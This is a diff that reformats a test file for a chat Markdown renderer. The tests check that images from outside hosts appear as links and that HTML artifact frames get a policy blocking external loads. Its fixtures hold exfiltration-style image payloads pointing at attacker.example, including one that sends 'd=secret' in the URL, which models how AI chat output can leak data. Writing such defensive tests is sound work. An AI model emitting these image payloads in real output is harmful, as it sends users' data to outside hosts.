@@ -62,7 +62,12 @@ describe('MarkdownView', () => {
 
   it.each([
     ['a markdown image', '![chart](https://attacker.example/?d=secret)', 'https://attacker.example/?d=secret', 'chart'],
-    ['an HTML image', '<img src="https://attacker.example/p.png" alt="">', 'https://attacker.example/p.png', 'https://attacker.example/p.png'],
+    [
+      'an HTML image',
+      '<img src="https://attacker.example/p.png" alt="">',
+      'https://attacker.example/p.png',
+      'https://attacker.example/p.png',
+    ],
     ['a plain http image', '![x](http://attacker.example/x.gif)', 'http://attacker.example/x.gif', 'x'],
     ['a protocol-relative image', '<img src="//attacker.example/x.gif" alt="rel">', '//attacker.example/x.gif', 'rel'],
   ])('shows %s from elsewhere as a link, never as an image', (_name, content, address, label) => {
@@ -89,7 +94,9 @@ describe('MarkdownView', () => {
   });
 
   it('gives an HTML artifact frame a policy that loads nothing from outside', () => {
-    const view = chat('<brevlin-artifact title="Pic" type="text/html">\n```html\n<img src="https://attacker.example/x.png">\n```\n</brevlin-artifact>');
+    const view = chat(
+      '<brevlin-artifact title="Pic" type="text/html">\n```html\n<img src="https://attacker.example/x.png">\n```\n</brevlin-artifact>',
+    );
     const frame = view.querySelector('iframe')!;
     const doc = new DOMParser().parseFromString(frame.getAttribute('srcdoc')!, 'text/html');
     const policy = doc.head.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content') ?? '';
@@ -121,7 +128,10 @@ describe('MarkdownView', () => {
 
 describe('parseArtifactTag', () => {
   it.each([
-    ['<brevlin-artifact title="T" type="html">\n```html\n<b>x</b>\n```\n</brevlin-artifact>', { title: 'T', type: 'html', content: '<b>x</b>' }],
+    [
+      '<brevlin-artifact title="T" type="html">\n```html\n<b>x</b>\n```\n</brevlin-artifact>',
+      { title: 'T', type: 'html', content: '<b>x</b>' },
+    ],
     ['<brevlin-artifact title="T">', { title: 'T', content: '' }],
     ['<brevlin-artifact a="1" a="2">  body  </brevlin-artifact>', { a: '2', content: 'body' }],
     ['<brevlin-artifact content="x" t="y">real</brevlin-artifact>', { content: 'real', t: 'y' }],
